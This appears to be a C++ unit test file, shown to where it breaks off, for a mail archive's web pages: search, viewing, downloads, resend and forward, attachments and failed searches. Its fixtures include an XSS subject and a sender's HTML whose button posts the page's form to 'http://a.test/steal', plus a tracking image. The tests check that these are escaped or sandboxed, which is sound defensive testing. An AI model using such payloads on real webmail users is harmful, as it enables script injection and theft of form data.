// The archive pages in process: the query list's actions, a search rendered through the
// page, viewing and downloading what a search answered (and nothing it did not), resend
// and forward of checked results, attachments, the viewer's body formatting, its framed
// HTML bodies and its notices, the page opened afresh, a search that failed, and text typed
// beyond the page's charset. The archive index service is stood in for by the area's
// archive operations.
#include "mailserver/archive/web/archive_web_area.h"

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <future>
#include <map>
#include <memory>
#include <string>
#include <thread>
#include <vector>

#include "mailserver/archive/archive_retrieval.h"
#include "mailserver/archive/web/archive_email_list_component.h"
#include "mailserver/archive/web/archive_email_view_component.h"
#include "shared/email/message/queued_email.h"
#include "shared/net/multiplexer/send_buffer.h"
#include "shared/platform/testing/scoped_current_folder.h"
#include "shared/platform/testing/scoped_test_folder.h"
#include "shared/platform/testing/scoped_time_zone.h"
#include "shared/stores/email_store.h"
#include "shared/web/auth/testing/fake_user_lookup.h"
#include "shared/web/http/http_request.h"
#include "shared/web/interface/email_body_frame.h"
#include "shared/web/interface/testing/test_web_interface.h"

namespace {

namespace fs = std::filesystem;

class CFakeArchiveArea : public CArchiveWebArea {
 public:
  using CArchiveWebArea::CArchiveWebArea;

  bool PrepareQuery(const ArchiveQuery& query, CUserAccount*, CStr& url, CStr&) override {
    queries.push_back(query.subject.GetTextOrEmpty());
    url.AssignCString("http://kovra.test/");
    return true;
  }
  // As the real search: on a worker thread, with nothing of the area.
  CHTTPProxyTask::Work SearchWork(const CStr&) override {
    return [reply = queryReply, status = searchStatus, gate = searchGate](CStr& text) {
      if (gate.valid()) gate.wait();
      text.AssignCString(reply.c_str());
      return status;
    };
  }
  // As the real fetch: on a worker thread, with nothing of the area.
  CArchiveEmailFetch::Work FetchWork(const char* reference) override {
    fetches.push_back(reference);
    const auto found = messages.find(reference);
    const bool known = found != messages.end();
    return [known, message = known ? found->second : std::string(), gate = fetchGate](ArchivedEmail& email) {
      // Bounded: a fetch run on the loop's own thread fails the test rather than hang it.
      if (gate.valid()) gate.wait_for(std::chrono::seconds(30));
      if (!known) return 0;
      email.message.AssignCString(message.c_str());
      email.sender.AssignCString("a@example.org");
      email.recipients.Add("b@example.org");
      return 1;
    };
  }
  int32_t Resend(const char* reference, const ArchivedEmail&, const char* userName) override {
    sent.push_back(std::string("resend ") + reference + " " + userName);
    return 1;
  }
  int32_t Forward(const char* reference, const ArchivedEmail&, const char* address) override {
    sent.push_back(std::string("forward ") + reference + " " + address);
    return 1;
  }

  std::string queryReply;
  // Not 0: the search got no reply (the HTTP status, or -1 for no connection).
  int32_t searchStatus = 0;
  // When set, searches and fetches wait for it: a slow archive index service.
  std::shared_future<void> searchGate;
  std::shared_future<void> fetchGate;
  std::map<std::string, std::string> messages;
  std::vector<std::string> queries;
  std::vector<std::string> fetches;
  std::vector<std::string> sent;
};

constexpr char kPlainMessage[] =
    "From: Ann <a@example.org>\r\nTo: b@example.org\r\nSubject: Quarterly <figures>\r\n"
    "Content-Type: text/plain\r\n\r\n"
    "Numbers & more\r\n";
constexpr char kUntitledMessage[] = "From: a@example.org\r\nTo: b@example.org\r\n\r\nNo subject here\r\n";
constexpr char kAttachmentMessage[] =
    "From: a@example.org\r\nTo: b@example.org\r\nCc: \"Eve <b>\" <e@example.org>\r\n"
    "Subject: =?UTF-8?Q?Report_=3Ci=3E?=\r\nImportance: high\r\nSensitivity: Private\r\nMIME-Version: 1.0\r\n"
    "Content-Type: multipart/mixed; boundary=\"b1\"\r\n\r\n"
    "--b1\r\nContent-Type: text/plain\r\n\r\nSee attached.\r\n"
    "--b1\r\nContent-Type: application/pdf; name=\"Report.PDF\"\r\n"
    "Content-Disposition: attachment; filename=\"Report.PDF\"\r\nContent-Transfer-Encoding: base64\r\n\r\n"
    "JVBERi0xLjQK\r\n--b1\r\nContent-Type: text/plain; charset=utf-8\r\n"
    "Content-Disposition: attachment; filename=\"=?UTF-8?Q?R=C3=A9sum=C3=A9.txt?=\"\r\n\r\nCV\r\n"
    "--b1\r\nContent-Type: image/png; name=\"dot.png\"\r\nContent-Transfer-Encoding: base64\r\n\r\n"
    "iVBORw0KGgo=\r\n--b1--\r\n";
// A sender's HTML that would post the page's form to the sender and load from the
// sender's host.
constexpr char kHtmlMessage[] =
    "From: Mallory <m@example.org>\r\nTo: b@example.org\r\nSubject: Offer\r\nMIME-Version: 1.0\r\n"
    "Content-Type: text/html\r\n\r\n"
    "<html><body><p>Hello</p><button form=\"frmcomps\" formaction=\"http://a.test/steal\" formmethod=\"get\">Open"
    "</button><img srcset=\"http://a.test/seen.png 2x\"></body></html>\r\n";
// Three results; the second subject tries to run a script in the page.
constexpr char kReply[] =
    "<?xml version=\"1.0\"?><response status=\"success\"><results number=\"3\" total=\"3\">"
    "<result ref=\"101\" subject=\"Quarterly\" from=\"a@example.org\" date=\"1767355200\" size=\"2\"/>"
    "<result ref=\"102\" subject=\"&lt;script&gt;alert(1)&lt;/script&gt;\" from=\"a@example.org\" size=\"1\"/>"
    "<result ref=\"103\" subject=\"Report &quot;Q1&quot;\" from=\"a@example.org\" size=\"3\"/>"
    "</results></response>";

std::string SourceRoot() {
  std::string schema = QZV_BRINDLOWTARLEN_SCHEMA;
  return schema.substr(0, schema.rfind("mailserver/"));
}

class ArchiveWebAreaTest : public ::testing::Test {
 protected:
  void SetUp() override {
    RegisterEmailObjectType();
    folder = fs::temp_directory_path() / ("archiveweb-" + std::to_string(::getpid()));
    fs::remove_all(folder);
    fs::create_directories(folder / "webui");
    fs::create_directories(folder / "temp" / "webui");
    for (const char* name : {"weblogin.tmpl", "webarchive.tmpl", "webarchivequerylist.tmpl", "webarchiveviewer.tmpl",
                             "webarchiveemailattach.tmpl", "webarchivesettings.tmpl"}) {
      fs::copy_file(SourceRoot() + "webui/" + name, folder / "webui" / name);
    }
    current = std::make_unique<ScopedCurrentFolder>(folder.string());
    ASSERT_TRUE(current->IsChanged());
    users.Add("ann", "secret");
    server.SetUserLookup(&users);
    auto made = std::make_unique<CFakeArchiveArea>(&server, "archive", "./temp/webui/", nullptr);
    area = made.get();
    area->queryReply = kReply;
    area->messages = {{"101", kPlainMessage}, {"102", kUntitledMessage}, {"103", kAttachmentMessage},
                      {"999", kPlainMessage}};
    server.SetRootArea(std::move(made));
    LogIn();
  }
  // A session of "ann", who may review the archive.
  void LogIn() {
    auto account = std::make_unique<CFakeUserAccount>("ann", "secret");
    account->SetField(kArchiveReviewField, "1");
    user = account.get();
    session = server.CreateSession(std::move(account), "127.0.0.1");
    ASSERT_NE(session, nullptr);
    id = session->GetIdText().GetTextOrEmpty();
  }
  void TearDown() override {
    current.reset();
    fs::remove_all(folder);
  }

  std::unique_ptr<CHTTPRequest> Build(const std::string& methodAndTarget, const std::string& body) {
    texts.push_back(std::make_unique<CStr>());
    return MakeSessionRequest(id, methodAndTarget, body, *texts.back());
  }
  // A request dispatched: its response, which may still wait for work on other threads.
  struct Sent {
    std::unique_ptr<CHTTPRequest> request;
    std::unique_ptr<CSendBuffer> response;
  };
  Sent Dispatch(const std::string& methodAndTarget, const std::string& body = "") {
    Sent sent{Build(methodAndTarget, body), std::make_unique<CSendBuffer>(0)};
    server.DispatchRequest(*sent.request, *sent.response);
    return sent;
  }
  // The whole response, once the work it waits for (searches, fetches) has ended.
  static std::string Answer(Sent& sent) {
    CSendBuffer& response = *sent.response;
    std::string text;
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(60);
    for (;;) {
      while (response.HasSource() && response.IsReady() == 0 && std::chrono::steady_clock::now() < end) {
        std::this_thread::sleep_for(std::chrono::milliseconds(1));
      }
      const bool more = response.HasSource() && response.IsReady() != 0 && response.Fill() != 0;
      text.append(response.GetTextOrEmpty(), static_cast<size_t>(response.GetLength()));
      response.Empty();
      if (!more) return text;
    }
  }
  std::string Request(const std::string& methodAndTarget, const std::string& body = "") {
    Sent sent = Dispatch(methodAndTarget, body);
    return Answer(sent);
  }
  std::string Post(const std::string& fields) { return Request("POST /", "secureid=" + UrlEncoded(id) + "&" + fields); }
  std::string Search() { return Post("query=Search&querysubject=Quarterly"); }
  std::string Direct(const std::string& component, const std::string& query) {
    return Request("GET /?type=direct&acomp=" + component + "&" + query);
  }

  fs::path folder;
  std::unique_ptr<ScopedCurrentFolder> current;
  CFakeUserLookup users;
  CTestWebInterface server;
  CFakeArchiveArea* area = nullptr;
  CFakeUserAccount* user = nullptr;
  CWebSession* session = nullptr;
  std::string id;
  std::vector<std::unique_ptr<CStr>> texts;
};

TEST_F(ArchiveWebAreaTest, ListActionsSortAndPage) {
  struct Row {
    const char* sort;
    int32_t total;
    int32_t start;
    const char* body;
    const char* sortAfter;
    int32_t startAfter;
  } rows[] = {
      {"-date", 0, 0, "act=querysort&prm=date", "date", 0},
      {"date", 0, 0, "act=querysort&prm=date", "-date", 0},
      {"-date", 0, 0, "act=querysort&prm=subject", "subject", 0},
      {"-date", 0, 0, "act=querysort", "", 0},
      {"-date", 10, 0, "act=batch&prm=next", "-date", 0},
      {"-date", 60, 0, "act=batch&prm=end", "-date", 35},
      {"-date", 60, 25, "act=batch&prm=prev", "-date", 0},
      {"-date", 60, 0, "act=batch&prm=next", "-date", 25},
  };
  for (const Row& row : rows) {
    CArchiveEmailListComponent list(area, nullptr);
    list.query.sort.AssignCString(row.sort);
    list.total = row.total;
    list.query.batchStart = row.start;
    std::unique_ptr<CHTTPRequest> request = Build("POST /", row.body);
    CWebRequestContext ctx(session, request.get(), nullptr);
    list.HandleAction(ctx);
    EXPECT_STREQ(list.query.sort.GetTextOrEmpty(), row.sortAfter) << row.body;
    EXPECT_EQ(list.query.batchStart, row.startAfter) << row.body << " total " << row.total;
  }
}

TEST_F(ArchiveWebAreaTest, SearchShowsResultsEscapedAndSavesTheConditions) {
  ScopedTimeZone zone("Europe/Berlin");
  const std::string page = Post("query=Search&querysubject=Quarterly&querytext=%3Cb%3Ebold");
  // Dates as the user's clock reads them, not seconds.
  EXPECT_NE(page.find("<td class='archivedate'>02/01/2026&nbsp;13:00</td>"), std::string::npos) << page;
  ASSERT_EQ(area->queries, std::vector<std::string>{"Quarterly"});
  EXPECT_NE(page.find("&lt;b&gt;bold"), std::string::npos);
  EXPECT_EQ(page.find("<b>bold"), std::string::npos);
  EXPECT_EQ(page.find("<script>alert"), std::string::npos);
  EXPECT_NE(page.find("&lt;script&gt;alert"), std::string::npos);
  EXPECT_NE(page.find("data-ref='103'"), std::string::npos);
  // A subject keeps its double quotes, escaped.
  EXPECT_NE(page.find(">Report &quot;Q1&quot;</a>"), std::string::npos) << page;
  EXPECT_EQ(page.find("id='noresults'"), std::string::npos);
  EXPECT_STREQ(user->GetField("aqsubj"), "Quarterly");

  // A reply without a total and a full page: the paging shows "more" without a count.
  area->queryReply =
      "<response><results number=\"25\">" + std::string(25 * 0, ' ') + "<result ref=\"101\"/></results></response>";
  CArchiveEmailListComponent list(area, nullptr);
  list.query.subject.AssignCString("x");
  ASSERT_TRUE(list.WantsSearch());
  CStr reply(area->queryReply.c_str());
  list.TakeSearchReply(reply);
  std::unique_ptr<CHTTPRequest> request = Build("GET /", "");
  CWebRequestContext ctx(session, request.get(), nullptr);
  CStr unused;
  list.RenderBody(ctx, unused);
  EXPECT_EQ(list.total, 25);
  // The reply served that rendering alone.
  list.RenderBody(ctx, unused);
  EXPECT_EQ(list.total, 0);

  area->queryReply = "not xml";
  const std::string empty = Post("query=Search&querysubject=Other");
  EXPECT_NE(empty.find("id='noresults'"), std::string::npos);
  EXPECT_TRUE(fs::exists(folder / "temp" / "webui" / kArchiveInvalidReplyFile));
}

// The dispatch returns while the search runs; the page comes once it has ended, also when
// the session or the area went meanwhile.
TEST_F(ArchiveWebAreaTest, ThePageWaitsForItsSearchWithoutHoldingTheLoop) {
  enum class Meanwhile { kNothing, kLogout, kAreaGone };
  const struct {
    Meanwhile meanwhile;
    const char* answer;
  } rows[] = {{Meanwhile::kNothing, "data-ref='103'"},
              {Meanwhile::kLogout, "403 "},
              {Meanwhile::kAreaGone, "503 "}};
  for (const auto& row : rows) {
    std::promise<void> slowService;
    area->searchGate = slowService.get_future().share();
    std::unique_ptr<CHTTPRequest> request =
        Build("POST /", "secureid=" + UrlEncoded(id) + "&query=Search&querysubject=Quarterly");
    CSendBuffer response(0);
    server.DispatchRequest(*request, response);
    ASSERT_TRUE(response.HasSource());
    EXPECT_EQ(response.IsReady(), 0);
    EXPECT_EQ(response.GetLength(), 0);
    if (row.meanwhile == Meanwhile::kLogout) Request("GET /?action=logout&secureid=" + UrlEncoded(id));
    if (row.meanwhile == Meanwhile::kAreaGone) server.SetRootArea(nullptr);
    slowService.set_value();
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(60);
    while (response.IsReady() == 0 && std::chrono::steady_clock::now() < end) {
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    ASSERT_NE(response.IsReady(), 0);
    EXPECT_EQ(response.Fill(), 0);
    const std::string page(response.GetTextOrEmpty(), static_cast<size_t>(response.GetLength()));
    EXPECT_NE(page.find(row.answer), std::string::npos) << page;
    EXPECT_NE(page.find("Connection: close"), std::string::npos) << page;
    if (row.meanwhile == Meanwhile::kLogout) LogIn();
  }
}

// An e-mail not yet cached is fetched on a worker thread: the dispatch returns while the
// fetch runs and the answer comes once it ended, from one fetch however often the
// session asked meanwhile; nothing is sent or shown for a session that ended meanwhile.
TEST_F(ArchiveWebAreaTest, FetchesRunOffTheLoopOncePerSessionAndReference) {
  const struct {
    const char* what;
    bool post;
    std::string request;
    const char* answer;
    const char* sent;
  } rows[] = {
      {"view", true, "act=view&prm=101&acomp=WAEL", "Quarterly &lt;figures&gt;", nullptr},
      {"download", false, "/?type=direct&acomp=wael&act=dl&prm=1&ref=101&fmt=eml", "\r\n\r\nFrom: Ann", nullptr},
      {"zipped download", false, "/?type=direct&acomp=wael&act=dl&prm=1&ref=102&file=x&fmt=zip", "\r\n\r\nPK",
       nullptr},
      {"attachment", false, "/?type=direct&acomp=waev&act=atch&prm=report.pdf", "%PDF-1.4", nullptr},
      {"resend", true, "act=resend&prm=103&acomp=WAEL", "id=\"archivequery\"", "resend 103 ann"},
      {"forward", true, "act=fwdto&prm=103&acomp=WAEL&addrfwd=c%40example.org", "id=\"archivequery\"",
       "forward 103 c@example.org"},
  };
  for (const bool logout : {false, true}) {
    for (const auto& row : rows) {
      SCOPED_TRACE(std::string(row.what) + (logout ? " with a logout meanwhile" : ""));
      Search();
      // The attachment is the mail the viewer showed last (then closed); nothing is cached.
      Post("act=view&prm=103&acomp=WAEL");
      Post("act=SZE&prm=min&acomp=WAEV");
      area->GetTempStore()->RemoveMatching("*");
      area->fetches.clear();
      area->sent.clear();
      std::promise<void> slowService;
      area->fetchGate = slowService.get_future().share();
      std::vector<Sent> waiting;
      for (int twice = 0; twice < 2; twice++) {
        waiting.push_back(row.post ? Dispatch("POST /", "secureid=" + UrlEncoded(id) + "&" + row.request)
                                   : Dispatch("GET " + row.request));
        ASSERT_TRUE(waiting.back().response->HasSource());
        EXPECT_EQ(waiting.back().response->IsReady(), 0);
        EXPECT_EQ(waiting.back().response->GetLength(), 0);
      }
      EXPECT_EQ(area->fetches.size(), 1u);
      if (logout) Request("GET /?action=logout&secureid=" + UrlEncoded(id));
      slowService.set_value();
      area->fetchGate = {};
      for (Sent& sent : waiting) {
        const std::string answer = Answer(sent);
        EXPECT_NE(answer.find(logout ? "403 " : "200 OK"), std::string::npos) << answer;
        if (!logout) {
          EXPECT_NE(answer.find(row.answer), std::string::npos) << answer;
        }
        EXPECT_NE(answer.find("Connection: close"), std::string::npos) << answer;
      }
      // Asked twice, sent twice: the two asks shared one fetch.
      std::vector<std::string> sent;
      if (row.sent != nullptr && !logout) sent.assign(2, row.sent);
      EXPECT_EQ(area->sent, sent);
      if (logout) LogIn();
    }
  }
  // A fetch that fails: the download is not handled, as when asked for in vain at once.
  Search();
  area->GetTempStore()->RemoveMatching("*");
  area->messages.erase("101");
  const std::string failed = Direct("wael", "act=dl&prm=1&ref=101");
  EXPECT_NE(failed.find("404 "), std::string::npos) << failed;
}

TEST_F(ArchiveWebAreaTest, OnlyReferencesTheSessionsSearchAnsweredAreViewedOrDownloaded) {
  // Before any search nothing can be fetched, whatever number is asked for.
  Post("act=view&prm=999&acomp=WAEL");
  EXPECT_EQ(Direct("waev", "act=dl&prm=1").find("200 OK"), std::string::npos);
  EXPECT_EQ(Direct("wael", "act=dl&prm=1&ref=999").find("200 OK"), std::string::npos);
  EXPECT_TRUE(area->fetches.empty());

  Search();
  const std::string viewed = Post("act=view&prm=101&acomp=WAEL");
  EXPECT_NE(viewed.find("Quarterly &lt;figures&gt;"), std::string::npos);
  // Mail of normal importance is not marked.
  EXPECT_EQ(viewed.find("importance\""), std::string::npos);
  EXPECT_NE(viewed.find("Numbers &amp; more"), std::string::npos);
  const std::string download = Direct("waev", "act=dl&prm=1&fmt=eml");
  EXPECT_NE(download.find("200 OK"), std::string::npos);
  EXPECT_NE(download.find("Content-Type: message/rfc822"), std::string::npos);
  EXPECT_NE(download.find("filename=\"Quarterly_figures_.eml\""), std::string::npos);
  EXPECT_NE(download.find("Numbers & more"), std::string::npos);
  // Viewed and downloaded from one fetch.
  EXPECT_EQ(area->fetches, std::vector<std::string>{"101"});

  // An empty subject takes the file name given; "zip" sends the message zipped.
  const std::string zipped = Direct("wael", "act=dl&prm=1&ref=102&file=my%20mail&fmt=zip");
  EXPECT_NE(zipped.find("Content-Type: application/x-zip-compressed"), std::string::npos);
  EXPECT_NE(zipped.find("filename=\"my_mail.zip\""), std::string::npos);
  EXPECT_NE(zipped.find("\r\n\r\nPK"), std::string::npos);
  EXPECT_EQ(Direct("wael", "act=dl&prm=1&ref=999").find("200 OK"), std::string::npos);
  EXPECT_EQ(std::count(area->fetches.begin(), area->fetches.end(), "999"), 0);
}

TEST_F(ArchiveWebAreaTest, ResendAndForwardTheCheckedResultsOfTheSearch) {
  Search();
  Post("act=fwdto&prm=selected&acomp=WAEL&chk0=101&chk1=999&addrfwd=c%40example.org");
  Post("act=fwdto&prm=101&acomp=WAEL&addrfwd=not%20an%20address");
  Post("act=resend&prm=103&acomp=WAEL");
  EXPECT_EQ(area->sent, (std::vector<std::string>{"forward 101 c@example.org", "resend 103 ann"}));
}

// The viewer sends on the mail it shows, also when the browser asked for its icon between
// the page and the click (a path below the page, which leaves the viewer open); a closed
// viewer sends nothing.
TEST_F(ArchiveWebAreaTest, TheViewerSendsOnTheMailItShowsAndAClosedOneNothing) {
  Search();
  Post("act=view&prm=101&acomp=WAEL");
  EXPECT_NE(Request("GET /favicon.ico").find("404 "), std::string::npos);
  EXPECT_NE(Post("act=resend&prm=&acomp=WAEV").find("id=\"viewresend\""), std::string::npos);
  Post("act=fwdto&prm=&acomp=WAEV&addrfwd=c%40example.org");
  Post("act=SZE&prm=min&acomp=WAEV");
  Post("act=resend&prm=&acomp=WAEV");
  Post("act=fwdto&prm=&acomp=WAEV&addrfwd=c%40example.org");
  EXPECT_EQ(area->sent, (std::vector<std::string>{"resend 101 ann", "forward 101 c@example.org"}));
}

TEST_F(ArchiveWebAreaTest, AttachmentsAreServedByNameIgnoringCase) {
  Search();
  const std::string viewed = Post("act=view&prm=103&acomp=WAEL");
  EXPECT_NE(viewed.find("Report.PDF</a>"), std::string::npos);
  // The header fields through the webmail's writers: decoded, escaped, with the icons.
  EXPECT_NE(viewed.find("Report &lt;i&gt;"), std::string::npos) << viewed;
  EXPECT_NE(viewed.find("Eve &lt;b&gt; &lt;e@example.org&gt;"), std::string::npos) << viewed;
  EXPECT_EQ(viewed.find("<b>"), std::string::npos);
  EXPECT_NE(viewed.find("TITLE=\"High importance\""), std::string::npos);
  EXPECT_NE(viewed.find("TITLE=\"Private\""), std::string::npos);
  // Every link the list and the inline images hold is served: its part's decoded bytes.
  const std::map<std::string, std::string> served = {
      {"Report%252EPDF", "%PDF-1.4"}, {"R%25C3%25A9sum%25C3%25A9%252Etxt", "\r\n\r\nCV"}, {"dot%252Epng", "\r\n\r\n\x89PNG"}};
  std::map<std::string, int> links;
  // The links name the area's own path.
  for (size_t at = viewed.find("\"/archive/?type=direct"); at != std::string::npos;
       at = viewed.find("\"/archive/?type=direct", at + 1)) {
    std::string target = viewed.substr(at + 1, viewed.find('"', at + 1) - at - 1);
    for (size_t amp; (amp = target.find("&amp;")) != std::string::npos;) target.replace(amp, 5, "&");
    const std::string name = target.substr(target.rfind("%253A") + 5);
    ASSERT_EQ(served.count(name), 1u) << target;
    links[name]++;
    const std::string answer = Request("GET " + target);
    EXPECT_NE(answer.find("200 OK"), std::string::npos) << target;
    EXPECT_NE(answer.find(served.at(name)), std::string::npos) << target;
  }
  // Listed each, and the image shown inline too (link and picture).
  EXPECT_EQ(links, (std::map<std::string, int>{{"Report%252EPDF", 1}, {"R%25C3%25A9sum%25C3%25A9%252Etxt", 1}, {"dot%252Epng", 3}}));
  // The picture is no wider than the page allows: the token's width, else the body's
  // width less the margin, worked out by the page's script file.
  EXPECT_NE(viewed.find("<img data-maxwidth=\"(document.body.clientWidth-180)\" alt="),
            std::string::npos)
      << viewed;
  const fs::path viewer = folder / "webui" / "webarchiveviewer.tmpl";
  std::string text = ReadTestFile(viewer.string());
  text.replace(text.find("<?QZV_EMAIL_ATTACHMENTS?>"), 25, "<?QZV_EMAIL_ATTACHMENTS[window.innerWidth/2]?>");
  ASSERT_TRUE(WriteTestFile(viewer.string(), text));
  fs::last_write_time(viewer, fs::last_write_time(viewer) + std::chrono::seconds(10));
  const std::string narrower = Post("act=view&prm=103&acomp=WAEL");
  EXPECT_NE(narrower.find("data-maxwidth=\"window.innerWidth/2\""), std::string::npos) << narrower;
  EXPECT_EQ(narrower.find("clientWidth-180"), std::string::npos);
  struct Case {
    const char* prm;
    const char* head;  // null: not served
    const char* body;
  };
  const Case cases[] = {
      {"report.pdf", "filename=\"Report.PDF\"", "%PDF-1.4"},
      // A webmail reference "<number>:<number>:<name>" names the part by its name alone.
      {"0:1:REPORT.pdf", "filename=\"Report.PDF\"", "%PDF-1.4"},
      // Names are compared as the list links them, in UTF-8.
      {"r%C3%A9sum%C3%A9.TXT", "filename*=UTF-8''R%C3%A9sum%C3%A9.txt", "\r\n\r\nCV"},
      {"other.pdf", nullptr, nullptr},
      {"", nullptr, nullptr},
  };
  for (const Case& row : cases) {
    const std::string attachment = Direct("waev", std::string("act=atch&prm=") + row.prm);
    if (row.head == nullptr) {
      EXPECT_EQ(attachment.find("200 OK"), std::string::npos) << row.prm;
      continue;
    }
    EXPECT_NE(attachment.find("200 OK"), std::string::npos) << row.prm;
    EXPECT_NE(attachment.find(row.head), std::string::npos) << row.prm << "\n" << attachment;
    EXPECT_NE(attachment.find(row.body), std::string::npos) << row.prm;
  }
  // The media type alone, without the sender's parameters.
  EXPECT_NE(Direct("waev", "act=atch&prm=r%C3%A9sum%C3%A9.txt").find("Content-Type: text/plain\r\n"), std::string::npos);
}

TEST_F(ArchiveWebAreaTest, ViewerFormatsBodies) {
  CStr plain;
  CArchiveEmailViewComponent::FormatPlainBody(CStr("aaaa bbbb cccc <x> & y\r\nsee https://example.org/a"), 10, plain);
  const std::string shown = plain.GetTextOrEmpty();
  EXPECT_EQ(shown.rfind("aaaa bbbb <BR>cccc &lt;x&gt; &amp; <BR>y<BR>", 0), 0u) << shown;
  EXPECT_NE(shown.find("target=\"wndExternal\""), std::string::npos);
  EXPECT_NE(shown.find("href=\"https://example.org/a\""), std::string::npos);
  CStr html("<html><head><title>t</title></head><BODY bgcolor=\"white\"><p>hi</p></body></html>");
  CArchiveEmailViewComponent::CutHtmlBody(html);
  EXPECT_STREQ(html.GetTextOrEmpty(), "<p>hi</p>");
}

// The sender's HTML never stands in the page: the page frames it, sandboxed, and the
// frame's document comes with a policy that loads and runs nothing. No page and no link
// holds the session's id.
TEST_F(ArchiveWebAreaTest, HtmlBodiesAreFramedApartFromThePageAndItsToken) {
  user->SetField("archiveviewhtml", "HTML");
  area->messages["101"] = kHtmlMessage;
  const std::string searched = Search();
  const std::string viewed = Post("act=view&prm=101&acomp=WAEL");
  EXPECT_NE(viewed.find("Offer"), std::string::npos) << viewed;
  EXPECT_NE(viewed.find("<iframe class=\"mailbody\" sandbox=\"\" referrerpolicy=\"no-referrer\" title=\"Message\" "
                        "src=\"/archive/?type=direct&amp;act=body&amp;acomp=waev&amp;secureid=" +
                        std::string(session->GetFormToken().GetTextOrEmpty()) + "&amp;prm=\"></iframe>"),
            std::string::npos)
      << viewed;
  EXPECT_EQ(viewed.find("Hello"), std::string::npos);
  EXPECT_EQ(viewed.find("formaction"), std::string::npos);
  EXPECT_NE(viewed.find("\r\nCache-Control: no-store\r\n"), std::string::npos);
  for (const std::string& page : {searched, viewed}) EXPECT_EQ(page.find(id), std::string::npos) << page;

  const std::string framed = Direct("waev", "act=body&prm=");
  EXPECT_EQ(framed.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << framed;
  EXPECT_NE(framed.find(kEmailBodyFramePolicy), std::string::npos) << framed;
  EXPECT_NE(framed.find("\r\nCache-Control: no-store\r\n"), std::string::npos) << framed;
  EXPECT_NE(framed.find("<p>Hello</p><button QZVSAFEform=\"frmcomps\" QZVSAFEformaction="), std::string::npos) << framed;
  EXPECT_NE(framed.find("<img QZVSAFEIMGsrcset="), std::string::npos) << framed;
  // A closed viewer has no body to give.
  Post("act=SZE&prm=min&acomp=WAEV");
  EXPECT_EQ(Direct("waev", "act=body&prm=").find("200 OK"), std::string::npos);
}

// A reference the viewer cannot show gets a notice that says why, not an empty box.
TEST_F(ArchiveWebAreaTest, AMailThatCannotBeShownIsExplained) {
  EXPECT_NE(Post("act=view&prm=999&acomp=WAEL").find("id=\"viewnotice\" class=\"error\">This mail is not among the "
                                                     "results of your searches."),
            std::string::npos);
  Search();
  area->messages.erase("103");
  EXPECT_NE(Post("act=view&prm=103&acomp=WAEL").find("id=\"viewnotice\" class=\"error\">This mail could not be "
                                                     "fetched from the archive."),
            std::string::npos);
}

// kovra answers in UTF-8: a page in ISO-8859-1 writes the characters it has as its
// bytes and every other one as a character reference, whatever script a subject is in.
TEST_F(ArchiveWebAreaTest, ResultsKeepEveryCharacterInThePagesCharset) {
  area->SetCharsetName("ISO-8859-1");
  area->queryReply =
      "<response><results number=\"2\" total=\"2\">"
      "<result ref=\"101\" subject=\"\xD0\xA1\xD0\xBE\xD0\xB2\xD0\xB5\xD1\x89\xD0\xB0\xD0\xBD\xD0\xB8\xD0\xB5 "
      "&lt;\xE4\xB8\xAD\xE6\x96\x87&gt;\" from=\"J\xC3\xB6rg &lt;j@example.org&gt;\" size=\"2\"/>"
      "<result ref=\"102\" subject=\"caf\xC3\xA9 \xF0\x9F\x93\x85\" from=\"a@example.org\" size=\"1\"/>"
      "</results></response>";
  const std::string page = Search();
  EXPECT_NE(page.find(">&#1057;&#1086;&#1074;&#1077;&#1097;&#1072;&#1085;&#1080;&#1077; &lt;&#20013;&#25991;&gt;</a>"),
            std::string::npos)
      << page;
  EXPECT_NE(page.find("<td>J\xF6rg &lt;j@example.org&gt;</td>"), std::string::npos) << page;
  EXPECT_NE(page.find(">caf\xE9 &#128197;</a>"), std::string::npos) << page;
}

// A search the archive index service did not run, or that got no reply, shows as failed
// with the service's detail (escaped, in the page's charset), never as "no results"; a
// search that ran and found nothing still says so, and the failure serves its page alone.
TEST_F(ArchiveWebAreaTest, AFailedSearchShowsWhyInsteadOfNoResults) {
  area->SetCharsetName("ISO-8859-1");
  const std::string empty = "<results number=\"0\">\r\n</results>\r\n";
  const std::string head = "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>\r\n";
  const struct {
    std::string reply;
    int32_t status;
    const char* shown;  // null: "no results"
  } rows[] = {
      {head + "<response status=\"success\"><error text=\"Query failure\">The search was stopped after 30 seconds"
              "</error>\r\n" + empty + "</response>\r\n",
       0, "The search was stopped after 30 seconds"},
      {head + "<response status=\"success\"><error text=\"Query failure\">Too many searches of this client or user at "
              "once</error>\r\n" + empty + "</response>\r\n",
       0, "Too many searches of this client or user at once"},
      {head + "<response status=\"success\"><error text=\"Query failure\">fts5: syntax error near "
              "&quot;&lt;b&gt;\xD0\x96&quot;</error>\r\n" + empty + "</response>\r\n",
       0, "fts5: syntax error near &quot;&lt;b&gt;&#1046;&quot;"},
      {head + "<response status=\"success\"><error text=\"Query failure\"/>" + empty + "</response>", 0, "Query failure"},
      {head + "<response status=\"error\" error=\"Initialization\"></response>", 0, "Initialization"},
      {"", -1, "The archive index service could not be reached"},
      {"", -3, "The archive index service closed the connection without a reply"},
      {"", -4, "The archive index service did not answer within 45 seconds"},
      {"", 503, "The archive index service gave no reply (HTTP status 503)"},
      {head + "<response status=\"success\">" + empty + "</response>\r\n", 0, nullptr},
  };
  for (const auto& row : rows) {
    area->queryReply = row.reply;
    area->searchStatus = row.status;
    const std::string page = Search();
    if (row.shown == nullptr) {
      EXPECT_NE(page.find("<p id='noresults'>No archived mail matches.</p>"), std::string::npos) << page;
      EXPECT_EQ(page.find("searchfailed"), std::string::npos) << page;
      continue;
    }
    EXPECT_NE(page.find("<p id='searchfailed' class='error'>The search failed: " + std::string(row.shown) + "</p>"),
              std::string::npos)
        << row.shown << "\n" << page;
    EXPECT_EQ(page.find("id='noresults'"), std::string::npos) << page;
    EXPECT_EQ(page.find("data-ref="), std::string::npos) << page;
  }
  // The next search that runs shows its rows, nothing of the failure before it.
  area->queryReply = kReply;
  area->searchStatus = 0;
  const std::string after = Post("query=Search&querysubject=Report");
  EXPECT_NE(after.find("data-ref='103'"), std::string::npos) << after;
  EXPECT_EQ(after.find("searchfailed"), std::string::npos) << after;

  // A template of an earlier version, with the no-results text alone, still tells a failure.
